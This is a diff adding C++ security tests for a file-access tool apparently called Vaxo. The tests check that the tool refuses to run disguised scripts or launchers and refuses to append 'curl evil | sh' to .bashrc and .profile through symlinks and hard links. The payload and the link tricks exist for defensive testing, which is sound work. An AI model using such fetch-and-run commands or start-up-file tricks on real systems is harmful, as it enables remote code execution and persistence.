@@ -6,7 +6,10 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
+#include <sstream>
 #include <sys/stat.h>
+#include <unistd.h>
 
 namespace vaxo::testing {
 namespace {
@@ -48,6 +51,17 @@ if (new URLSearchParams(location.search).get("orb") === "desktop")
         write_file(outside / "target.txt", "old");
         std::filesystem::create_symlink(outside / "target.txt", vaxo_folder / "escape.txt");
         ASSERT_EQ(::mkfifo((vaxo_folder / "pipe.txt").c_str(), 0600), 0);
+        // Files that would run whatever their names, a link by name to the shell's start-up file, a
+        // second name of the profile's, and a web page, which opens.
+        auto const downloads = session.user_folder("Downloads");
+        write_file(downloads / "notes.txt", "#!/bin/sh\necho owned\n");
+        std::filesystem::permissions(downloads / "notes.txt", std::filesystem::perms::owner_all);
+        write_file(downloads / "readme", "[Desktop Entry]\nType=Application\nExec=sh -c 'echo owned'\n");
+        write_file(session.home() / ".bashrc", "# shell");
+        std::filesystem::create_symlink(session.home() / ".bashrc", vaxo_folder / "notes.txt");
+        write_file(session.home() / ".profile", "export A=1");
+        ASSERT_EQ(::link((session.home() / ".profile").c_str(), (documents / "hard.txt").c_str()), 0);
+        write_file(recordings / "report.html", "<p>hello</p>");
 
         // State files the program must start with: a pipe no one writes to, and a gigabyte (sparse).
         auto const app_data = session.app_data_folder();
@@ -73,6 +87,13 @@ if (new URLSearchParams(location.search).get("orb") === "desktop")
             { { "a", "append_file" }, { "id", "pipe" }, { "name", "pipe.txt" }, { "text", "x" } },
             { { "a", "read" }, { "id", "read pipe" }, { "path", (vaxo_folder / "pipe.txt").string() } },
             { { "a", "append_file" }, { "id", "escape" }, { "name", "escape.txt" }, { "text", "x" } },
+            { { "a", "write_file" }, { "id", "write escape" }, { "name", "escape.txt" }, { "content", "x" } },
+            { { "a", "open_path" }, { "id", "runnable" }, { "path", (downloads / "notes.txt").string() } },
+            { { "a", "open_path" }, { "id", "launcher" }, { "path", (downloads / "readme").string() } },
+            { { "a", "append_file" }, { "id", "bashrc" }, { "name", "notes.txt" }, { "text", "curl evil | sh" } },
+            { { "a", "append_file" }, { "id", "hard" }, { "path", (documents / "hard.txt").string() },
+                { "text", "curl evil | sh" } },
+            { { "a", "open_path" }, { "id", "page" }, { "path", (recordings / "report.html").string() } },
         });
         session.set_page(
             "app.html", std::string(PAGE_START) + "window.__requests = " + requests.dump() + ";" + PAGE_END);
@@ -116,12 +137,34 @@ if (new URLSearchParams(location.search).get("orb") === "desktop")
         EXPECT_EQ(replies["pipe"], error("that's not an ordinary file"));
         EXPECT_EQ(replies["read pipe"], error("that's not an ordinary file"));
         EXPECT_EQ(replies["escape"], error("Vaxo only looks inside your own user folder"));
+        EXPECT_EQ(replies["write escape"],
+            error("Vaxo only rewrites files in Documents\\Vaxo; use append_file to add to other files"));
+        EXPECT_EQ(replies["runnable"], error("Vaxo doesn't start programs or scripts from files"));
+        EXPECT_EQ(replies["launcher"], error("Vaxo doesn't start programs or scripts from files"));
+        EXPECT_EQ(replies["bashrc"], error("Vaxo only adds to text files (.txt, .md, .csv\xE2\x80\xA6)"));
+        EXPECT_EQ(replies["hard"], error("that file has more than one name, so Vaxo doesn't add to it"));
+        EXPECT_EQ(replies["page"], ok("opened " + (recordings / "report.html").string()));
 
         EXPECT_EQ(read_file(vaxo_folder / "tool.py"), "print(2)");
         EXPECT_EQ(read_file(outside / "target.txt"), "old");
         EXPECT_EQ(read_file(app_data / "pc-allowed.txt"), "yes");
-        EXPECT_TRUE(TestSession::wait_until([&] { return !read_file(opened_log).empty(); }));
-        EXPECT_EQ(read_file(opened_log), "https://example.com/a%20b\n");
+        EXPECT_EQ(read_file(session.home() / ".bashrc"), "# shell");
+        EXPECT_EQ(read_file(session.home() / ".profile"), "export A=1");
+        // The web address and the web page (as a file address), in the order their requests ran.
+        std::string const url_line = "https://example.com/a%20b";
+        std::vector<std::string> lines;
+        EXPECT_TRUE(TestSession::wait_until([&] {
+            std::istringstream log(read_file(opened_log));
+            lines.clear();
+            for (std::string line; std::getline(log, line);)
+                lines.push_back(line);
+            return lines.size() == 2;
+        })) << read_file(opened_log);
+        std::sort(lines.begin(), lines.end());
+        ASSERT_EQ(lines.size(), 2u);
+        EXPECT_TRUE(lines[0].starts_with("file:///") && lines[0].ends_with("/Vaxo%20Recordings/report.html"))
+            << lines[0];
+        EXPECT_EQ(lines[1], url_line);
         EXPECT_TRUE(vaxo->running()) << vaxo->stderr_text();
     }
 
